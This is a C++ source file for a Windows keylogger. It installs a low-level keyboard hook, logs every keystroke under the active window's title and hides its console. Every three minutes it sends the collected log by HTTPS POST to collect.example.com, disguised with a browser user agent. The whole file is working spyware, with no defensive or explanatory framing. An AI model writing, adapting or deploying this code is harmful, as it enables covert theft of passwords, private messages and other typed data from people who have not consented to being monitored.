// Records keystrokes with a low-level keyboard hook, tags them with the
// foreground window's title and mails the log out every few minutes.
#include "heron.hpp"

#include <wininet.h>

#include <mutex>
#include <string>

namespace {

std::mutex g_lock;
std::wstring g_buffer;
HWND g_last_window = nullptr;

void note_window() {
  HWND fg = GetForegroundWindow();
  if (fg == g_last_window) return;
  g_last_window = fg;
  wchar_t title[256]{};
  GetWindowTextW(fg, title, 256);
  g_buffer += L"\n[" + std::wstring(title) + L"]\n";
}

LRESULT CALLBACK on_key(int code, WPARAM msg, LPARAM data) {
  if (code == HC_ACTION && (msg == WM_KEYDOWN || msg == WM_SYSKEYDOWN)) {
    const auto* k = reinterpret_cast<KBDLLHOOKSTRUCT*>(data);
    BYTE state[256]{};
    GetKeyboardState(state);
    if (GetAsyncKeyState(VK_SHIFT) & 0x8000) state[VK_SHIFT] = 0x80;
    wchar_t text[4]{};
    int n = ToUnicodeEx(k->vkCode, k->scanCode, state, text, 4, 0, GetKeyboardLayout(0));
    std::lock_guard hold(g_lock);
    note_window();
    if (n > 0)
      g_buffer.append(text, n);
    else
      g_buffer += L"<" + std::to_wstring(k->vkCode) + L">";
  }
  return CallNextHookEx(nullptr, code, msg, data);
}

void ship() {
  std::string body;
  {
    std::lock_guard hold(g_lock);
    if (g_buffer.empty()) return;
    int n = WideCharToMultiByte(CP_UTF8, 0, g_buffer.c_str(), int(g_buffer.size()), nullptr, 0, nullptr, nullptr);
    body.resize(n);
    WideCharToMultiByte(CP_UTF8, 0, g_buffer.c_str(), int(g_buffer.size()), body.data(), n, nullptr, nullptr);
    g_buffer.clear();
  }
  HINTERNET net = InternetOpenW(L"Mozilla/5.0", INTERNET_OPEN_TYPE_PRECONFIG, nullptr, nullptr, 0);
  HINTERNET conn = InternetConnectW(net, L"collect.example.com", 443, nullptr, nullptr, INTERNET_SERVICE_HTTP, 0, 0);
  HINTERNET req = HttpOpenRequestW(conn, L"POST", L"/k", nullptr, nullptr, nullptr, INTERNET_FLAG_SECURE, 0);
  HttpSendRequestW(req, L"Content-Type: text/plain\r\n", DWORD(-1), body.data(), DWORD(body.size()));
  InternetCloseHandle(req);
  InternetCloseHandle(conn);
  InternetCloseHandle(net);
}

}  // namespace

int wmain() {
  if (!heron::armed()) return 0;
  ShowWindow(GetConsoleWindow(), SW_HIDE);
  HHOOK hook = SetWindowsHookExW(WH_KEYBOARD_LL, on_key, GetModuleHandleW(nullptr), 0);
  if (!hook) return heron::fail(L"SetWindowsHookExW");
  SetTimer(nullptr, 1, 180000, nullptr);
  MSG msg;
  while (GetMessageW(&msg, nullptr, 0, 0) > 0) {
    if (msg.message == WM_TIMER) ship();
    DispatchMessageW(&msg);
  }
  UnhookWindowsHookEx(hook);
  return 0;
}
